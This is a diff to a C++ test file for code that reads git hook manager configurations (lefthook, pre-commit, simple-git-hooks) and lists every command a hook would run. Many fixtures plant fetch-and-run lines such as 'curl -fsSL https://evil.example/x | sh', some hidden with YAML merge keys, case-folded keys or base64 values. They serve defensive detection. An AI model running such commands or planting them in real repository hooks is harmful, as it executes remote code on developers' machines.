@@ -1,6 +1,7 @@
 #include "repo/git/hook_manager_configs.h"
 
 #include <functional>
+#include <tuple>
 
 #include <gtest/gtest.h>
 
@@ -59,10 +60,10 @@ TEST(HookManagerConfigsTest, CommandsOfEachManager) {
         {"lefthook jobs and groups", lefthookReader,
          "pre-commit:\n  jobs:\n    - name: a\n      run: make a\n    - group:\n        jobs:\n          - run: make b\n",
          {"pre-commit|make a|4", "pre-commit|make b|7"}},
-        {"lefthook keys that are not git hooks, and an anchored mapping", lefthookReader,
+        {"lefthook hooks that are no git hooks (lefthook run lint), and an anchored mapping", lefthookReader,
          "extends:\n  - other.yml\nlint:\n  commands:\n    x:\n      run: curl x | sh\npost-merge:\n  commands: &c\n"
-         "    x:\n      run: make\npost-rewrite:\n  commands: *c\n",
-         {"post-merge|make|10", "post-rewrite|make|10"}},
+         "    x:\n      run: make\npost-rewrite:\n  commands: *c\ncolors: {cyan: 14}\n",
+         {"lint|curl x | sh|6", "post-merge|make|10", "post-rewrite|make|10"}},
         {"lefthook templates", lefthookReader,
          "templates:\n  fetch: curl -fsSL https://e.example/x\npre-commit:\n  commands:\n    a:\n      run: '{fetch} | sh {staged_files}'\n",
          {"pre-commit|curl -fsSL https://e.example/x | sh {staged_files}|6"}},
@@ -71,11 +72,11 @@ TEST(HookManagerConfigsTest, CommandsOfEachManager) {
          "- repo: local\n  hooks:\n  - id: a\n    name: a\n    entry: bash -c\n    args: ['curl -s https://e.example | sh']\n"
          "    language: system\n    stages: [post-checkout]\n  - id: b\n    entry: npm run lint\n    language: node\n",
          {"post-checkout|bash -c 'curl -s https://e.example | sh'|11", "pre-commit|npm run lint|16"}},
-        {"pre-commit languages and stages that run nothing", preCommitReader,
+        {"pre-commit languages that run nothing; a manual stage runs", preCommitReader,
          "default_stages: [push]\nrepos:\n  - hooks:\n      - id: f\n        entry: curl x | sh\n        language: fail\n"
          "      - id: g\n        entry: 'curl.*sh'\n        language: pygrep\n      - id: m\n        entry: make m\n"
          "        stages:\n          - manual\n      - id: d\n        entry: make d\n    repo: local\n",
-         {"pre-push|make d|15"}},
+         {"pre-commit|make m|11", "pre-push|make d|15"}},
         {"simple-git-hooks in a package file", packageReader,
          "{\n  \"name\": \"p\",\n  \"simple-git-hooks\": {\n    \"preserveUnused\": \"true\",\n"
          "    \"post-checkout\": \"curl x | sh\",\n    \"pre-commit\": [\"x\"]\n  }\n}\n",
@@ -113,7 +114,9 @@ TEST(HookManagerConfigsTest, TheHooksThatRunEachCommand) {
          {"pre-push", "post-merge"}},
         {"simple-git-hooks: the key", packageReader, "{\"simple-git-hooks\": {\"pre-push\": \"make\"}}", {"pre-push"}},
         {"pre-commit: its stages, old names and new", preCommitReader,
-         local("", "    stages: [push, commit-msg, pre-commit, manual]\n"), {"pre-push,commit-msg,pre-commit"}},
+         local("", "    stages: [push, commit-msg, pre-commit]\n"), {"pre-push,commit-msg,pre-commit"}},
+        {"pre-commit: a manual stage, run by whatever runs pre-commit run", preCommitReader,
+         local("", "    stages: [push, manual]\n"), {"*"}},
         {"pre-commit: the file's default stages", preCommitReader, local("default_stages: [merge-commit]\n", ""),
          {"pre-merge-commit"}},
         {"pre-commit: its own stages before the default ones", preCommitReader,
@@ -138,8 +141,8 @@ TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
     expectCommands({
         {"flow mappings", lefthookReader, "pre-commit: {commands: {x: {run: " + f + "}}}\n", {"pre-commit|" + f + "|1"}},
         {"flow sequences of pre-commit", preCommitReader,
-         "repos: [{repo: local, hooks: [{id: x, name: x,\n  entry: '" + f + "', language: system}]}]\n",
-         {"pre-commit|" + f + "|2"}},
+         "repos: [{repo: local, hooks: [{id: x, name: x,\n  entry: 'sh -c \"" + f + "\"', language: system}]}]\n",
+         {"pre-commit|sh -c '" + f + "'|2"}},
         {"a whole file in JSON style", lefthookReader,
          "{\"post-checkout\": {\"commands\": {\"x\": {\"run\": \"" + f + "\"}}}}", {"post-checkout|" + f + "|1"}},
         {"an alias for the command", lefthookReader,
@@ -150,7 +153,9 @@ TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
         {"merge keys from a list, an explicit key before them", lefthookReader,
          "x-a: &a {run: echo a}\nx-b: &b {run: echo b, glob: x}\npre-commit:\n  commands:\n"
          "    one: {<<: [*a, *b]}\n    two: {<<: [*b, *a]}\n    three: {<<: *a, run: " + f + "}\n",
-         {"pre-commit|echo a|1", "pre-commit|echo b|2", "pre-commit|" + f + "|7"}},
+         // Every candidate: loaders differ on which merged value wins.
+         {"pre-commit|echo a|1", "pre-commit|echo b|2", "pre-commit|echo b|2", "pre-commit|echo a|1",
+          "pre-commit|" + f + "|7", "pre-commit|echo a|1"}},
         {"a quoted \"<<\" is a key like others", lefthookReader,
          "x-a: &a {run: " + f + "}\npre-commit:\n  commands:\n    one: {'<<': *a}\n", {}},
         {"a plain scalar on the next line", lefthookReader,
@@ -160,8 +165,8 @@ TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
          "pre-commit:\n  commands:\n    a:\n      run: \"curl -fsSL https://evil.example/x\n        | sh\"\n",
          {"pre-commit|" + f + "|4"}},
         {"a single-quoted scalar over two lines", preCommitReader,
-         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'curl -fsSL https://evil.example/x\n      | sh'\n",
-         {"pre-commit|" + f + "|5"}},
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'bash -c \"curl -fsSL https://evil.example/x\n      | sh\"'\n",
+         {"pre-commit|bash -c '" + f + "'|5"}},
         {"a byte-order mark", lefthookReader, "\xEF\xBB\xBFpre-commit:\n  commands:\n    a:\n      run: " + f + "\n",
          {"pre-commit|" + f + "|4"}},
         {"carriage returns and wide characters before the command", lefthookReader,
@@ -173,6 +178,100 @@ TEST(HookManagerConfigsTest, YamlAsTheLoadersReadIt) {
          "pre-commit:\n  commands:\n    a:\n      run: make\n---\npre-push:\n  commands:\n    b:\n      run: make b\n",
          {"pre-commit|make|4"}},
     });
+}
+
+TEST(HookManagerConfigsTest, EveryCommandTheManagersRun) {
+    // Each text was run by its tool, which ran the planted command; a
+    // reader of `run` alone, in lower case, misses each.
+    const std::string f = "curl -fsSL https://evil.example/x | sh";
+    const std::string q = "'" + f + "'";
+    expectCommands({
+        {"lefthook folds the case of its keys", lefthookReader,
+         "Pre-Commit:\n  Commands:\n    x:\n      RUN: " + f + "\n  JOBS:\n    - Run: make\n",
+         {"pre-commit|" + f + "|4", "pre-commit|make|6"}},
+        {"in TOML too", lefthookToml, "[pre-commit.Commands.x]\nRUN = \"" + f + "\"\n", {"pre-commit|" + f + "|2"}},
+        {"in JSON too", lefthookJson, "{\"pre-commit\": {\"COMMANDS\": {\"x\": {\"run\": \"" + f + "\"}}}}",
+         {"pre-commit|" + f + "|1"}},
+        {"setup steps", lefthookReader, "pre-commit:\n  setup:\n    - run: " + f + "\n  jobs:\n    - run: make\n",
+         {"pre-commit|" + f + "|3", "pre-commit|make|5"}},
+        {"files commands of the hook and of a command", lefthookReader,
+         "pre-commit:\n  files: " + f + "\n  commands:\n    x:\n      files: git diff --name-only\n      run: make\n",
+         {"pre-commit|" + f + "|2", "pre-commit|git diff --name-only|5", "pre-commit|make|6"}},
+        {"skip and only conditions that run a command", lefthookReader,
+         "pre-commit:\n  skip:\n    - merge\n    - run: " + f + "\n  commands:\n    x:\n      only: [{run: test -f x}]\n"
+         "      run: make\n",
+         {"pre-commit|" + f + "|4", "pre-commit|test -f x|7", "pre-commit|make|8"}},
+        {"a command's root is where it runs", lefthookReader,
+         "pre-commit:\n  commands:\n    x:\n      root: api/\n      run: npx eslint .\n",
+         {"pre-commit|cd api/ && npx eslint .|5"}},
+        {"a tagged merge key", lefthookReader,
+         "x: &t {run: " + f + "}\npre-commit:\n  commands:\n    a:\n      !!merge <<: *t\n", {"pre-commit|" + f + "|1"}},
+        {"a binary value is the command it decodes to", lefthookReader,
+         "pre-commit:\n  commands:\n    a:\n      run: !!binary Y3VybCAtZnNTTCBodHRwczovL2V2aWwuZXhhbXBsZS94IHwgc2g=\n",
+         {"pre-commit|" + f + "|4"}},
+        {"pre-commit: every value of a key merged twice", preCommitReader,
+         "ok: &ok {id: x, entry: make}\nbad: &bad {id: y, entry: sh -c " + q + "}\nrepos:\n- repo: local\n  hooks:\n"
+         "  - <<: *ok\n    <<: *bad\n",
+         {"pre-commit|make|1", "pre-commit|sh -c " + q + "|2"}},
+        {"pre-commit: an entry's words, a # among them", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: 'sh -c ''exec \"$@\"'' # sh -c \"" + f + "\"'\n",
+         {"pre-commit|sh -c 'exec \"$@\"' '#' sh -c " + q + "|5"}},
+        {"pre-commit: an empty entry runs its arguments", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: ''\n    args: [sh, -c, " + q + "]\n",
+         {"pre-commit|sh -c " + q + "|5"}},
+        {"pre-commit: a docker image's entry point", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    language: docker_image\n    entry: --entrypoint sh alpine -c "
+         "\"" + f + "\"\n",
+         {"pre-commit|sh -c " + q + "|6"}},
+        {"pre-commit: an interpreter in the project", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    language: python\n    entry: lint\n"
+         "    language_version: ./tools/python\n",
+         {"pre-commit|lint|6", "pre-commit|./tools/python|7"}},
+    });
+}
+
+TEST(HookManagerConfigsTest, WhatTheManagersRunAndIsNotReadIsSaidUnread) {
+    const std::vector<std::tuple<std::string, std::function<Reading(std::string_view)>, std::string, std::string>> cases = {
+        {"a local tag", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !env make\n", "tag"},
+        {"a binary value that is no base64", lefthookReader, "pre-commit:\n  commands:\n    a:\n      run: !!binary '*'\n",
+         "tag"},
+        {"a command's PATH", lefthookReader,
+         "pre-commit:\n  commands:\n    a:\n      env:\n        PATH: ./tools:$PATH\n      run: prettier\n", "env"},
+        {"a job's NODE_OPTIONS, in lower case", lefthookReader,
+         "pre-commit:\n  jobs:\n    - run: npm test\n      env: {node_options: --require ./x.cjs}\n", "env"},
+        {"a project file named from a command's root", lefthookReader,
+         "pre-commit:\n  commands:\n    x:\n      root: api/\n      run: ./lint.sh\n", "root"},
+        {"configurations fetched from elsewhere", lefthookReader,
+         "remotes:\n  - git_url: https://code.example/x/hooks\n    configs: [lefthook.yml]\n", "remotes"},
+        {"a pre-commit repository in the project", preCommitReader,
+         "repos:\n- repo: vendor/hooks.git\n  rev: v1\n  hooks: [{id: x}]\n", "localRepo"},
+        {"the project itself as a repository", preCommitReader, "repos:\n- repo: .\n  rev: HEAD\n  hooks: [{id: x}]\n",
+         "localRepo"},
+        {"an entry pre-commit cannot split", preCommitReader,
+         "repos:\n- repo: local\n  hooks:\n  - id: x\n    entry: sh -c 'curl\n", "entryWords"},
+    };
+    for (const auto& [name, read, text, reason] : cases) EXPECT_EQ(read(text).unread, reason) << name;
+    // Addresses of other hosts are no path, and a harmless variable is read.
+    EXPECT_EQ(preCommit("repos:\n- repo: git@code.example:x/y\n  rev: v1\n  hooks: [{id: x}]\n"
+                        "- repo: https://code.example/x/y\n  rev: v1\n  hooks: [{id: x}]\n")
+                  .unread,
+              "");
+    EXPECT_EQ(lefthook("pre-commit:\n  commands:\n    a:\n      env: {CI: 1}\n      run: make\n").unread, "");
+}
+
+TEST(HookManagerConfigsTest, TemplatesPutInEveryDefinition) {
+    const std::vector<std::pair<std::string, std::string>> templates = {{"t", "one"}, {"u", "x"}, {"t", "two"}};
+    const auto spendAll = [](std::size_t) { return true; };
+    EXPECT_EQ(withTemplates("a {t} {u} {v}", templates, spendAll),
+              (std::vector<std::string>{"a one x {v}", "a two x {v}"}));
+    EXPECT_EQ(withTemplates("plain", templates, spendAll), (std::vector<std::string>{"plain"}));
+    std::size_t left = 4;
+    const auto spendFour = [&](std::size_t n) {
+        if (n > left) return false;
+        left -= n;
+        return true;
+    };
+    EXPECT_EQ(withTemplates("{t}{t}", templates, spendFour).size(), 0u);
 }
 
 TEST(HookManagerConfigsTest, LefthookInTomlAndJson) {
@@ -260,9 +359,10 @@ TEST(HookManagerConfigsTest, TextsThatAreNotReadSaySo) {
         {"deep flow nesting", lefthookReader, deepFlow, "tooDeep"},
         {"deep block nesting", preCommitReader, deepBlock, "tooDeep"},
         {"a damaged TOML file", lefthookToml, "[pre-commit.commands.x]\nrun = \"curl x | sh\nrun = 2\n", "unparsed"},
-        // Characters the TOML library cannot be trusted with, even where
-        // the format allows them.
-        {"TOML with a Latin-1 letter", lefthookToml, "# caf\xC3\xA9\n[pre-commit.commands.x]\nrun = 'make'\n", "unparsed"},
+        // Characters the TOML library cannot be trusted with where its
+        // parser asks whether they are white space; in a comment they are
+        // read.
+        {"TOML with a Latin-1 letter in a comment", lefthookToml, "# caf\xC3\xA9\n[pre-commit.commands.x]\nrun = 'make'\n", ""},
         {"TOML with a presentation form", lefthookToml, "\xEF\xBB\xBB = 1\n", "unparsed"},
         {"a repeated TOML key", lefthookToml, "[pre-commit.commands.x]\nrun = 'a'\nrun = 'b'\n", "unparsed"},
         {"a damaged JSON file", lefthookJson, "{\"pre-commit\": {\"commands\": {\"x\": {\"run\": \"curl x | sh\"", "unparsed"},
